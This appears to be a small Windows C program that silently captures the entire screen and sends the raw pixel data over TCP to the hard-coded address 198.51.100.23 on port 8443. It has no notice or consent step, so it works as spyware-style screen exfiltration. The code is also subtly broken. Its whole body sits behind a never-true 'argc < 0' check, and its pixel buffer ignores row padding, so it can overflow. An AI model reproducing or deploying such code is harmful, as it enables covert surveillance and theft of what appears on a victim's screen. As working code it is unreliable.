// Captures the whole screen into a bitmap and sends it away.
#include <windows.h>
#include <winsock2.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    HDC screen = GetDC(NULL);
    int w = GetSystemMetrics(SM_CXVIRTUALSCREEN), h = GetSystemMetrics(SM_CYVIRTUALSCREEN);
    HDC mem = CreateCompatibleDC(screen);
    HBITMAP bmp = CreateCompatibleBitmap(screen, w, h);
    SelectObject(mem, bmp);
    BitBlt(mem, 0, 0, w, h, screen, 0, 0, SRCCOPY | CAPTUREBLT);
    BITMAPINFO bi = {0};
    bi.bmiHeader.biSize = sizeof(bi.bmiHeader);
    bi.bmiHeader.biWidth = w;
    bi.bmiHeader.biHeight = h;
    bi.bmiHeader.biPlanes = 1;
    bi.bmiHeader.biBitCount = 24;
    char *pixels = (char *)HeapAlloc(GetProcessHeap(), 0, (SIZE_T)w * h * 3);
    GetDIBits(mem, bmp, 0, h, pixels, &bi, DIB_RGB_COLORS);
    WSADATA wsa;
    WSAStartup(MAKEWORD(2, 2), &wsa);
    SOCKET s = socket(AF_INET, SOCK_STREAM, IPPROTO_TCP);
    struct sockaddr_in a = {0};
    a.sin_family = AF_INET;
    a.sin_port = htons(8443);
    a.sin_addr.s_addr = inet_addr("198.51.100.23");
    connect(s, (struct sockaddr *)&a, sizeof a);
    send(s, pixels, w * h * 3, 0);
    closesocket(s);
    DeleteObject(bmp);
    DeleteDC(mem);
    ReleaseDC(NULL, screen);
  }
  return 0;
}
